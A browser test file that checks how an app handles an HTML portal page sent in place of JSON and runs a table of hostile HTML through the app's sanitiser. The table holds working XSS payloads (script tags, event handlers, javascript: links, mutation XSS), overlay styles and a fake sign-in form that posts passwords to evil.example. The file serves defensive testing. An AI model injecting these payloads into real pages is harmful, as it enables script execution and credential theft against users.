/*
 * Checks in a real browser how the app treats an HTML page answered with status 200, and server
 * HTML that tries to run code or cover the screen. Both tests call the app's own functions through
 * the in-page `__loravi` handle, so the setup waits until that handle carries its API. The first
 * test plants a fault on the development server, then compares the error seen in the page with the
 * requests and failure reports the server holds. The second puts a table of payloads, one after
 * another, through the sanitiser and into the live document.
 */
import { test, expect } from './fixtures'

// What the app does with answers it cannot trust: a portal's page in place of JSON, hostile server HTML.

const CONFIG = '/apis/app.ur.loravi.api/report/v1alpha1/config'

test.beforeEach(async ({ page }) => {
  await page.goto('./')
  await expect(page.locator('.login-page')).toBeVisible()
  // The login page can be visible before the handle is in. The double negation sends back a plain
  // boolean rather than the API object.
  await expect.poll(() => page.evaluate(() => !!(window as any).__loravi?.api)).toBe(true)
})

test('a 200 answer that is an HTML page fails: the network-error toast and one failed-request report', async ({ page, dev }) => {
  await dev.post('/__dev/reports/clear')
  await dev.post('/__dev/fault', { path: CONFIG, method: 'GET', status: 200,
    body: '<html><body><form action="/login">Sign in to the hotel Wi-Fi</form></body></html>' })

  // Both outcomes become strings inside the page, so a rejection returns as data; 'resolved' would
  // fail the match below.
  const outcome = await page.evaluate(() => (window as any).__loravi.api.AppApi.getConfig()
    .then(() => 'resolved', (e: unknown) => String(e)))

  expect(outcome).toMatch(/not a JSON object/)
  await expect(page.locator('.van-toast')).toHaveText('Network Error')
  expect(await dev.received((r) => r.path === CONFIG)).toHaveLength(1)
  const failedRequestReports = async () => {
    const { data } = (await dev.get('/__dev/reports')) as { data: { raw: string }[] }
    return data.filter((r) => r.raw.includes('Network request failed') && r.raw.includes(CONFIG)).length
  }
  await expect.poll(failedRequestReports).toBe(1)
  // The poll above passes at the first report, so a duplicate sent slightly later shows up only
  // after this wait and second count.
  await page.waitForTimeout(500)
  expect(await failedRequestReports()).toBe(1)
})

/**
 * Pairs of a name for the failure message and the HTML. Payloads that run code set `window.__xss`;
 * the form, style and overlay ones are caught by the element and layout checks instead.
 */
const PAYLOADS: Array<[string, string]> = [
  ['a script', '<p>ok</p><script>window.__xss = "script"</script>'],
  ['an event handler', '<img src="x" onerror="window.__xss = \'onerror\'"><p onclick="window.__xss=1">tap</p>'],
  ['an svg handler', '<svg><animate onbegin="window.__xss = \'svg\'" attributeName="x" dur="1s"></animate></svg>'],
  ['a javascript: link', '<a href="javascript:window.__xss=\'link\'" id="js-link">open</a>'],
  ['math with style (mutation)', '<math><mtext><table><mglyph><style><img src=x onerror="window.__xss=\'mxss\'"></style></mglyph></table></mtext></math>'],
  ['a noscript break-out', '<noscript><p title="</noscript><img src=x onerror=window.__xss=\'noscript\'>">'],
  ['a fake sign-in form', '<form action="https://evil.example/steal"><p>Session expired</p><input name="phone"><input type="password" name="pw"><button>Sign in</button><textarea></textarea><select><option>x</option></select></form>'],
  ['a full-screen fixed style', '<div style="position:fixed;inset:0;z-index:99999;background:#fff">Your account is locked</div>'],
  ['a style sheet', '<style>body { display: none } * { position: fixed !important }</style><p>text</p>'],
  ['an app overlay class', '<div class="van-overlay" data-x="1">covered</div>'],
]

test('the sanitiser, in the browser, lets no payload run and draws no form or overlay', async ({ page }) => {
  for (const [name, html] of PAYLOADS) {
    const result = await page.evaluate(async (input) => {
      const w = window as any
      // One page serves the whole table, so a flag left by an earlier payload would be blamed on
      // this one.
      delete w.__xss
      const clean: string = await w.__loravi.sanitizeServerHtml(input)
      const box = document.createElement('div')
      box.id = 'sanitised'
      box.innerHTML = clean
      document.body.appendChild(box)
      // Let images fail and animations start, as they would on screen.
      await new Promise((r) => setTimeout(r, 300))
      // A javascript: link does nothing until it is followed, hence the click and the short pause
      // for its code to run.
      box.querySelector<HTMLAnchorElement>('a')?.click()
      await new Promise((r) => setTimeout(r, 50))
      // Counts as covering: fixed or absolute position, or an area of at least half the viewport,
      // such as 400,000 px² in a 1000 × 800 window.
      const covering = [...box.querySelectorAll<HTMLElement>('*')].some((el) => {
        const s = getComputedStyle(el)
        const r = el.getBoundingClientRect()
        return s.position === 'fixed' || s.position === 'absolute' || r.width * r.height >= window.innerWidth * window.innerHeight * 0.5
      })
      // Gathered while the box is attached: a surviving style sheet would hide the body only until
      // the box is removed.
      const out = {
        clean,
        ran: w.__xss ?? null,
        controls: box.querySelectorAll('form, input, button, textarea, select').length,
        covering,
        styled: box.querySelectorAll('[style], [class], style').length,
        bodyVisible: getComputedStyle(document.body).display !== 'none',
        hrefs: [...box.querySelectorAll('a')].map((a) => a.getAttribute('href')),
      }
      box.remove()
      return out
    }, html)
    expect(result.ran, `${name}: ${result.clean}`).toBeNull()
    expect(result.controls, name).toBe(0)
    expect(result.covering, `${name}: ${result.clean}`).toBe(false)
    expect(result.styled, `${name}: ${result.clean}`).toBe(0)
    expect(result.bodyVisible, name).toBe(true)
    // A link whose href was dropped gives null, which passes as an empty string.
    for (const href of result.hrefs) expect(href ?? '', name).not.toMatch(/^\s*javascript:/i)
  }
  // Harmless markup survives: text, emphasis, a web link that opens outside.
  const kept = await page.evaluate(() => (window as any).__loravi.sanitizeServerHtml(
    '<p>A <b>normal</b> rate is <i>60–100</i>. <a href="https://example.com/a">More</a></p>'))
  expect(kept).toBe('<p>A <b>normal</b> rate is <i>60–100</i>. <a href="https://example.com/a" target="_blank" rel="noopener noreferrer">More</a></p>')
})
